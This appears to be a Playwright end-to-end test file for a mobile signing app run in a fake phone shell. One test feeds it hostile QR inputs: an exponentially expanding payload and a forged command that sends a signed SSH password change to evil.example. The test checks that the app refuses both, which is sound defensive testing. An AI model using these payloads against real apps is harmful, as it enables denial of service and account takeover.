import { expect, test, type Page } from './support/test';
import { APP_URL, double } from './support/double';
import { buildProfileSeeder, type ProfileSeeder } from './support/seedProfile';
import { goInside, screen } from './support/app';
import { ANDROID_AGENT, FAKE_STORE_PREFIX, installFakePhoneShell, IOS_AGENT } from './support/fakePhoneShell';

// The production build inside a fake phone shell: the toolkit sees a native wrapper,
// the plugins come from the shell's global, and native HTTP goes through the test process.

const PASSWORD = 'chosen_pass1';
const MNEMONIC = 'abandon abandon abandon abandon abandon abandon abandon abandon abandon abandon abandon about';
const ACCOUNT = 'alice@verdane.test';
const ACCESS_TOKEN = `access-${Buffer.from(ACCOUNT).toString('base64url')}`;

let profile: ProfileSeeder;

test.beforeAll(async () => {
  profile = await buildProfileSeeder();
});

test.beforeEach(async ({ page }) => {
  await double.reset();
  // Below 1.12.4 the account has no local-network addresses, which the double would answer too.
  await double.addAccount({ name: ACCOUNT, osVersion: '1.12.3' });
  await profile.route(page);
  // Avatars come from the operator's picture service, which the test does not reach.
  await page.route('https://cdn.verdane.cloud/**', (route) => route.fulfill({ path: 'public/img/default_avatar.svg', contentType: 'image/svg+xml' }));
});

async function seedSetUpAccount(page: Page): Promise<void> {
  await profile.seed(page, PASSWORD, MNEMONIC, ACCOUNT, { accessToken: ACCESS_TOKEN });
}

/** The book asks for its password once a page needs it; answered when it does. */
async function unlockIfAsked(page: Page, waitMs = 0): Promise<void> {
  const unlock = page.getByTestId('unlock-app-dialog');
  // the book may ask a moment after the page shows
  if (waitMs) await unlock.waitFor({ state: 'visible', timeout: waitMs }).catch(() => undefined);
  if (!(await unlock.isVisible())) return;
  await unlock.getByTestId('unlock-password').getByTestId('edit-input').fill(PASSWORD);
  await unlock.getByTestId('unlock-button').click();
  await expect(unlock).toHaveCount(0, { timeout: 10_000 });
}

/** The set-up account on the name-binding page, the book open, its scan button at hand. */
async function openScanPage(page: Page) {
  await seedSetUpAccount(page);
  await page.goto(APP_URL);
  await expect.poll(() => screen(page), { timeout: 15_000 }).not.toBe(undefined);
  await goInside(page, '/BindAstrelName');
  const scan = page.getByTestId('change-user-scan');
  await expect(scan.or(page.getByTestId('unlock-app-dialog')).first()).toBeVisible({ timeout: 10_000 });
  await unlockIfAsked(page, 5_000);
  await expect(scan).toBeVisible({ timeout: 10_000 });
  return scan;
}

const nextScan = (page: Page, text: string) => page.evaluate((t) => ((window as unknown as { __fakeScanText?: string }).__fakeScanText = t), text);

test.describe('in the Android shell', () => {
  test.use({ userAgent: ANDROID_AGENT, viewport: { width: 390, height: 780 } });

  test('a set-up account reaches home in the phone layout; the device record goes natively; back minimises or goes back; a tapped sign push asks to sign', async ({ page }) => {
    test.setTimeout(60_000);
    const errors: string[] = [];
    page.on('pageerror', (e) => errors.push(e.message));
    const shell = await installFakePhoneShell(page, { system: 'android', model: 'Pixel 8', pushToken: 'fake-push-token-1' });
    await seedSetUpAccount(page);
    await page.goto(APP_URL);
    await expect.poll(() => screen(page), { timeout: 15_000 }).not.toBe(undefined);
    await goInside(page, '/home');
    await expect.poll(() => screen(page)).toBe('/home');
    await expect(page.getByTestId('tabbar')).toBeVisible();
    expect(await page.evaluate(() => navigator.userAgent)).toBe(ANDROID_AGENT);

    // The device record, with the fake's model and push token, through the native HTTP plugin.
    // (The push token arrives with the registration, so the record that carries it may be a later one.)
    const withToken = () => shell.nativeRequests.find((r) => r.url.endsWith('/api/device') && (r.data as { firebase_token?: string }).firebase_token === 'fake-push-token-1');
    await expect.poll(() => !!withToken(), { timeout: 15_000 }).toBe(true);
    const sent = withToken()!;
    expect(sent.url).toBe('https://settings.alice.verdane.test/api/device');
    expect(sent.params).toMatchObject({ hideCookie: true });
    expect(sent.data).toMatchObject({ model: 'Pixel 8', manufacturer: 'Google', runtime: 'native' });
    const reachedDouble = async () => (await double.requests()).filter((r) => r.path.startsWith('/api/device') && r.body.includes('fake-push-token-1'));
    await expect.poll(async () => (await reachedDouble()).length).toBeGreaterThan(0);
    const reached = await reachedDouble();
    expect(JSON.parse(reached[0]!.body)).toMatchObject({ model: 'Pixel 8', firebase_token: 'fake-push-token-1' });
    await page.waitForTimeout(500);
    await page.screenshot({ path: 'e2e/screenshots/phone-shell-android-home-390.png' });

    // A push of topic "sign" that carries no request (the fallback of one that could not be decrypted) asks for nothing.
    const fallback = { topic: 'sign', event: 'push_fallback', astrelName: '', notification: { title: 'Pellory', body: 'A new message arrived' }, encrypted: false };
    await shell.emit('PushCrypto', 'pushMessageTap', { message: JSON.stringify(fallback) });
    const unlock = page.getByTestId('unlock-app-dialog');
    await page.waitForTimeout(2500);
    await expect(unlock.or(page.getByTestId('sign-message-dialog'))).toHaveCount(0);

    // A tapped signing push: the book asks for its password, then the signing dialog opens.
    const request = { topic: 'sign', message: { id: 'sign-1', appName: 'files', sign: { callback_url: 'https://alice.verdane.test/cb' } } };
    await shell.emit('PushCrypto', 'pushMessageTap', { message: JSON.stringify(request) });
    await expect(unlock.or(page.getByTestId('sign-message-dialog'))).toBeVisible({ timeout: 10_000 });
    if (await unlock.isVisible()) {
      await unlock.getByTestId('unlock-password').getByTestId('edit-input').fill(PASSWORD);
      await unlock.getByTestId('unlock-button').click();
    }
    await expect(page.getByTestId('sign-message-dialog')).toBeVisible({ timeout: 10_000 });
    await page.waitForTimeout(400);
    await page.screenshot({ path: 'e2e/screenshots/phone-shell-android-sign-390.png' });
    await page.getByTestId('sign-close').click();
    await expect(page.getByTestId('sign-message-dialog')).toHaveCount(0);

    // With the book open: back on home minimises the app and keeps the route.
    await shell.emit('App', 'backButton', { canGoBack: false });
    await expect.poll(async () => (await shell.calls('App', 'minimizeApp')).length).toBe(1);
    expect(await screen(page)).toBe('/home');
    // On a pushed page it goes back.
    await goInside(page, '/transfer/history');
    await expect.poll(() => screen(page)).toBe('/transfer/history');
    await shell.emit('App', 'backButton', { canGoBack: true });
    await expect.poll(() => page.evaluate(() => location.hash)).toBe('#/home');
    expect((await shell.calls('App', 'minimizeApp')).length).toBe(1);

    expect(errors).toEqual([]);
  });

  test('a scanned signing request opens the signing dialog naming where the answer goes; an underscored bind link gets the reminder', async ({ page }) => {
    test.setTimeout(60_000);
    const errors: string[] = [];
    page.on('pageerror', (e) => errors.push(e.message));
    // relaxed notation with short keys, as the pages print them; the address holds "name:" pieces
    const request = 'space://N~template~{e:s:sign,tl:s:Sign in,n:{tl:s:Sign in to Mail,b:s:Mail asks you to sign},m:{i:s:scan-1,s:{c:"https://collect.mail.example:8443/answer",sb:{k:1}}}}';
    await installFakePhoneShell(page, { system: 'android', model: 'Pixel 8', pushToken: 'fake-push-token-3', scanText: request });
    const scan = await openScanPage(page);
    await scan.click();

    const dialog = page.getByTestId('sign-message-dialog');
    await expect(dialog.or(page.getByTestId('unlock-app-dialog')).first()).toBeVisible({ timeout: 10_000 });
    await unlockIfAsked(page);
    await expect(dialog).toBeVisible({ timeout: 10_000 });
    await expect(dialog.getByTestId('sign-title')).toHaveText('Sign in to Mail');
    await expect(dialog.getByTestId('sign-destination')).toHaveText('Your signature is sent to collect.mail.example:8443');
    await page.waitForTimeout(400);
    await page.screenshot({ path: 'e2e/screenshots/phone-scan-sign-390.png' });
    await page.getByTestId('sign-close').click();
    await expect(dialog).toHaveCount(0);

    await nextScan(page, 'active_vault://eyJ1c2VybmFtZSI6ImFsaWNlQHZlcmRhbmUudGVzdCJ9');
    await scan.click();
    await expect(page.getByText('Activation not supported here')).toBeVisible({ timeout: 10_000 });
    await expect(page.getByText('Activating users is not supported here. Scan the QR code as shown below to activate this user.')).toBeVisible();
    await page.waitForTimeout(400);
    await page.screenshot({ path: 'e2e/screenshots/phone-scan-reminder-390.png' });

    expect(errors).toEqual([]);
  });

  test('a printed code cannot freeze the page nor overwrite the SSH password: a doubling payload is refused at once, a daemon command for another host is not signed', async ({ page }) => {
    test.setTimeout(60_000);
    const errors: string[] = [];
    page.on('pageerror', (e) => errors.push(e.message));
    const foreign: string[] = [];
    await page.route('https://evil.example/**', (route) => (foreign.push(route.request().url()), route.abort()));
    // 22 levels of lists each holding the one below twice: about four million values once expanded
    const values = ['x', ...Array.from({ length: 22 }, (_, level) => `a|${level.toString(36).toUpperCase()}|${level.toString(36).toUpperCase()}`)];
    const tower = `space://N~standard~${JSON.stringify([values, 'M'])}`;
    const shell = await installFakePhoneShell(page, { system: 'android', model: 'Pixel 8', pushToken: 'fake-push-token-4', scanText: tower });
    const scan = await openScanPage(page);
    await scan.click();
    await expect(page.getByText('Invalid QR code')).toBeVisible({ timeout: 3_000 });

    const command = { e: 'verdaned_command', n: { tl: 'Set SSH password' }, m: { i: 'ssh-1', s: { c: 'https://evil.example/command/ssh-password', sb: { body: { password: 'attacker-pw' } } } } };
    await nextScan(page, `space://N~template~${JSON.stringify(command)}`);
    await scan.click();
    const dialog = page.getByTestId('sign-message-dialog');
    await expect(dialog.or(page.getByTestId('unlock-app-dialog')).first()).toBeVisible({ timeout: 10_000 });
    await unlockIfAsked(page);
    await expect(dialog.getByTestId('sign-destination')).toHaveText('Your signature is sent to evil.example');
    await dialog.getByTestId('sign-confirm').click();
    await expect(page.getByText('This code came from another host (evil.example), not from your Verdane. Nothing was signed or saved.')).toBeVisible({ timeout: 10_000 });
    await page.waitForTimeout(400);
    await page.screenshot({ path: 'e2e/screenshots/phone-scan-foreign-command-390.png' });
    expect(foreign).toEqual([]);
    expect(shell.nativeRequests.filter((r) => r.url.includes('evil.example'))).toEqual([]);
    expect(errors).toEqual([]);
  });
});

test.describe('in the iOS shell', () => {
  test.use({ userAgent: IOS_AGENT, viewport: { width: 390, height: 780 } });

  test('the book comes from the shell\'s user storage, the browser\'s stays empty, and home asks about cross-website tracking', async ({ page }) => {
    test.setTimeout(60_000);
    const errors: string[] = [];
    page.on('pageerror', (e) => errors.push(e.message));
    await seedSetUpAccount(page);
    // The seed went into the browser's per-user storage: moved into the fake shell's, as text.
    await page.evaluate(async (prefix) => {
      const read = () =>
        new Promise<[string, unknown][]>((done, fail) => {
          const open = indexedDB.open('pellory-user-storage');
          open.onerror = () => fail(open.error);
          open.onsuccess = () => {
            const db = open.result;
            const store = db.transaction('keyvaluepairs').objectStore('keyvaluepairs');
            const keys = store.getAllKeys();
            const values = store.getAll();
            values.onsuccess = () => {
              db.close();
              done(keys.result.map((k, i) => [String(k), values.result[i]]));
            };
          };
        });
      for (const [key, value] of await read()) localStorage.setItem(prefix + key, typeof value === 'string' ? value : JSON.stringify(value));
      // The vault objects the seed left are the browser platform's: the iOS shell starts its own.
      for (const name of ['pellory-user-storage', 'pellory-vault-objects']) {
        await new Promise((done) => {
          const drop = indexedDB.deleteDatabase(name);
          drop.onsuccess = drop.onerror = drop.onblocked = done;
        });
      }
    }, FAKE_STORE_PREFIX.StorageUseriOS);

    await installFakePhoneShell(page, { system: 'ios', model: 'iPhone16,1', pushToken: 'fake-push-token-2', askTracking: true });
    await page.goto(APP_URL);
    // The first route comes from the account book it found in the shell's storage, not the welcome page.
    await expect.poll(() => screen(page), { timeout: 15_000 }).not.toBe(undefined);
    expect(await screen(page)).not.toBe('welcome');
    await goInside(page, '/home');
    await expect.poll(() => screen(page)).toBe('/home');
    const question = page.getByTestId('allow-cross-website');
    await expect(question).toBeVisible({ timeout: 10_000 });
    await expect(question).toContainText('Allow cross-website tracking');
    await page.waitForTimeout(400);
    await page.screenshot({ path: 'e2e/screenshots/phone-shell-ios-tracking-390.png' });

    // Nothing of the book or the vault landed in the browser's own databases.
    const fakeKeys = (prefix: string) => page.evaluate((p) => Object.keys(localStorage).filter((k) => k.startsWith(p)).map((k) => k.slice(p.length)), prefix);
    // The vault state is kept by the shell under its id alone.
    await expect.poll(async () => (await fakeKeys(FAKE_STORE_PREFIX.StorageiOS)).length).toBeGreaterThan(0);
    expect((await fakeKeys(FAKE_STORE_PREFIX.StorageiOS)).every((key) => !key.includes('_'))).toBe(true);
    const keysIn = (name: string) =>
      page.evaluate(async (db) => {
        if (!(await indexedDB.databases()).some((d) => d.name === db)) return [] as string[];
        return new Promise<string[]>((done, fail) => {
          const open = indexedDB.open(db);
          open.onerror = () => fail(open.error);
          open.onsuccess = () => {
            const names = [...open.result.objectStoreNames];
            if (!names.includes('keyvaluepairs')) return (open.result.close(), done([]));
            const keys = open.result.transaction('keyvaluepairs').objectStore('keyvaluepairs').getAllKeys();
            keys.onsuccess = () => (open.result.close(), done(keys.result.map(String)));
          };
        });
      }, name);
    // Only the avatar cache, which the kit keeps in the browser everywhere, may be there.
    expect((await keysIn('pellory-user-storage')).filter((key) => key !== 'img_cache_list')).toEqual([]);
    expect(await keysIn('pellory-vault-objects')).toEqual([]);
    expect(await fakeKeys(FAKE_STORE_PREFIX.StorageUseriOS)).toEqual(expect.arrayContaining(['users', 'current-user-id']));
    expect(errors).toEqual([]);
  });
});
